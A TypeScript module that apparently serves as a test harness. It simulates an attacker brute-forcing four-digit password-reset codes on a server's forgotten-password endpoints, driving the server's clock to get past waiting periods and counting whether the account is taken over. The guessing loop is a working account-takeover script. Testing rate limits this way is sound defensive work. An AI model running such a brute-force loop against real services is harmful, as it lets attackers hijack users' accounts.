/** What the attacker's script needs of a server: its address and control over its clock. */
export interface Target {
  url: string;
  now(): number;
  passTime(ms: number): void;
}

export interface BruteForceRun {
  /** Guesses the server checked against a code; the others were refused unchecked. */
  guessesChecked: number;
  requests: number;
  /** Whether a guess was right and the password was reset. */
  tookOver: boolean;
}

const app = { appCode: 'ZK', deviceId: 'attacker', deviceType: 'ANDROID', userType: 'CUSTOMER' };

async function post(url: string, body: unknown): Promise<{ status: number; message: string }> {
  const res = await fetch(url, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
  const reply = (await res.json()) as { userDisplayMsg?: string };
  return { status: res.status, message: reply.userDisplayMsg ?? '' };
}

/**
 * A script that tries to take over a registered number through the forgotten-password road for
 * `spanMs` of the server's clock: it asks for a code, guesses codes in turn until the server stops
 * checking them, asks again, and lets the clock run on by `waitMs` whenever it is told to wait.
 */
export async function bruteForceReset(
  target: Target,
  number: { mobileCountryCode: string; mobileNumber: string },
  spanMs: number,
  waitMs = 30_000,
): Promise<BruteForceRun> {
  const end = target.now() + spanMs;
  const run: BruteForceRun = { guessesChecked: 0, requests: 0, tookOver: false };
  let guess = 0;
  while (target.now() < end && !run.tookOver) {
    run.requests += 1;
    const sent = await post(`${target.url}/auth-service/forgotpasswordrecover`, { ...app, ...number });
    if (sent.status !== 200) {
      target.passTime(waitMs);
      continue;
    }
    for (;;) {
      const verificationCode = String(guess % 10_000).padStart(4, '0');
      run.requests += 1;
      const tried = await post(`${target.url}/auth-service/forgotpasswordverify`, {
        ...app,
        ...number,
        newPassword: 'taken-over',
        verificationCode,
      });
      if (tried.status === 200) {
        run.guessesChecked += 1;
        run.tookOver = true;
        break;
      }
      if (tried.message !== 'The code is not correct') break;
      run.guessesChecked += 1;
      guess += 1;
    }
  }
  return run;
}
